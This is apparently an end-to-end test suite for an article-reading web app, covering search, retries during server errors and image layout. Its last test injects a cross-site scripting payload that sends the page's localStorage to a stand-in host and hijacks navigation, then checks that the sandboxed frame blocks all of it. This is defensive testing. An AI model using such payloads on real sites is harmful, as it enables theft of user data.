import { expect, flow, LIN } from '@orlavo/e2e';

const as = LIN.phoneNumber;
const FRAME = '[data-testid="article-rich-text"] iframe';

flow(
  'finds an article, reads it, and has it again while the server is down',
  { as, expectErrors: /503/ },
  async (stage) => {
    const { open, press, type, see, seeNo, page, sandbox, reload, checkAccessibility } = stage;
    const reads = sandbox.readsOfArticle('moon-dreams');
    await open('/home-search');
    await see('The Star: hope after a storm');
    await checkAccessibility();

    sandbox.next('GET /articles/search', { status: 503 });
    await type('home.search.input', 'moon');
    await see('Unable to load results');
    await press('home.search.retry_search');
    sandbox.next('GET /articles/moon-dreams', { status: 503 });
    await press('Why we dream of the moon');
    await press('home.article_web_view.retry_load_article');
    const article = page.frameLocator(FRAME);
    await article.getByText('Which moon was it?').waitFor();
    await expect
      .poll(() => article.locator('img').evaluate((image: HTMLImageElement) => image.naturalWidth))
      .toBe(720);
    // The frame is as high as its document: the page scrolls it.
    await expect
      .poll(() =>
        article
          .locator('body')
          .evaluate((body: HTMLElement) => body.offsetHeight > 400 && body.offsetHeight <= innerHeight),
      )
      .toBe(true);
    await seeNo('article-loading');
    expect(sandbox.readsOfArticle('moon-dreams')).toBe(reads + 1);

    sandbox.hold('GET /articles/*', { status: 503 });
    await reload();
    await article.getByText('Which moon was it?').waitFor();
    sandbox.release();

    await open('/home-search');
    await press('home.search.select_history_term');
    await see('home.search.open_result');
    await type('home.search.input', 'zebra');
    await see('No articles found');
    await press('home.search.clear_query');
    await press('home.search.clear_history');
    await seeNo('Recent searches');
  },
);

flow(
  'shows an article of pictures from edge to edge, and says which one failed',
  { as, expectErrors: /ERR_FAILED/ },
  async (stage) => {
    const { open, see, seeNo, page, checkAccessibility } = stage;
    await page.route('**/2/panel.svg', (route) => route.abort());
    await open('/article?articleId=three-cards');
    await see('This picture couldn’t be loaded.');
    await seeNo('article-loading');
    const [cover, next] = await Promise.all(
      [1, 2].map((n) => page.getByTestId(`content-image-${n}`).boundingBox()),
    );
    expect(cover?.width).toBe(390);
    expect(cover?.height).toBeCloseTo((390 * 400) / 720, 0);
    expect(next?.y).toBeCloseTo((cover?.y ?? 0) + (cover?.height ?? 0), 0);
    await checkAccessibility();

    await open('/article?title=Lost');
    await see('The link doesn’t say which article to show.');
  },
);

flow(
  'shows pictures side by side from the first one on, wherever their text stands',
  { as },
  async (stage) => {
    const { open, page, sandbox } = stage;
    const picture = (width: string) => `<img alt="" src="data:," style="width:${width}">`;
    const rows = (width: string) =>
      ['left', 'justify', 'center', 'right']
        .map((align) => `<p style="text-align:${align}">${picture(width)}${picture(width)}</p>`)
        .join('');
    sandbox.rewriteArticle('the-star', rows('80%') + rows('20%'));
    await open('/article?articleId=the-star');
    const spaces = await page
      .frameLocator(FRAME)
      .locator('.article-image-row')
      .evaluateAll((all) =>
        all.map(({ clientWidth, firstElementChild, lastElementChild }) => {
          const before = firstElementChild?.getBoundingClientRect().left ?? 0;
          const after = clientWidth - (lastElementChild?.getBoundingClientRect().right ?? 0);
          return { before, middle: Math.abs(before - after) < 1, after: Math.round(after) };
        }),
      );
    expect(spaces.slice(0, 4).map(({ before }) => before)).toEqual([0, 0, 0, 0]);
    expect(spaces.slice(4)).toMatchObject([{ before: 0 }, { middle: true }, { middle: true }, { after: 0 }]);
  },
);

flow(
  'keeps hostile markup from the app’s storage, and inside its frame',
  { as, expectErrors: /Content Security Policy|sandboxed/ },
  async (stage) => {
    const { open, seeNo, settle, page, sandbox } = stage;
    const AWAY = 'https://elsewhere.example';
    const steal = `document.body.dataset.ran=1;fetch('${AWAY}/'+JSON.stringify(parent.localStorage));top.location='${AWAY}'`;
    sandbox.rewriteArticle(
      'the-star',
      `<meta http-equiv="refresh" content="0;url=${AWAY}/refresh"><base href="${AWAY}">
    <script>${steal}</script><img src="data:," onerror="${steal}"><iframe height="20" src="${AWAY}/frame"></iframe>
    <p><a href="javascript:${steal}">Script link</a></p>
    <form action="${AWAY}/form" target="_top"><button>Send</button></form>
    <p><span><template shadowrootmode="closed"><a href="${AWAY}/hidden">Hidden link</a></template></span></p>
    <p><a href="${AWAY}/link" target="_top">Plain link</a></p>`,
    );
    const reached: string[] = [];
    await page.context().route(`${AWAY}/**`, (route) => {
      reached.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: 'Elsewhere' });
    });

    await open('/article?articleId=the-star');
    const article = page.frameLocator(FRAME);
    await article.getByText('Plain link').waitFor();
    await seeNo('article-loading');
    for (const bait of [article.getByText('Script link'), article.getByText('Send'), article.locator('span')])
      await bait.click();
    await settle();
    expect(reached).toEqual([]);

    // Even a script that did run in there would find every door shut.
    const found = await article.locator('body').evaluate((body) => {
      const attempts = [
        () => localStorage.length,
        () => parent.localStorage.length,
        () => parent.document.title,
        () => document.cookie,
        () => indexedDB.open('any'),
      ];
      const refused = attempts.filter((attempt) => {
        try {
          attempt();
          return false;
        } catch {
          return true;
        }
      });
      return { ran: body.dataset.ran, allowed: attempts.length - refused.length, address: location.href };
    });
    expect(found).toEqual({ ran: undefined, allowed: 0, address: 'about:srcdoc' });

    // A plain link opens beside the app, and gets no hold on it.
    const [beside] = await Promise.all([
      page.context().waitForEvent('page'),
      article.getByText('Plain link').click(),
    ]);
    await beside.getByText('Elsewhere').waitFor();
    expect(await beside.evaluate(() => window.opener)).toBeNull();
    expect(reached).toEqual([`${AWAY}/link`]);
    expect(page.url()).toContain('/article');
    await article.getByText('Plain link').waitFor();
  },
);
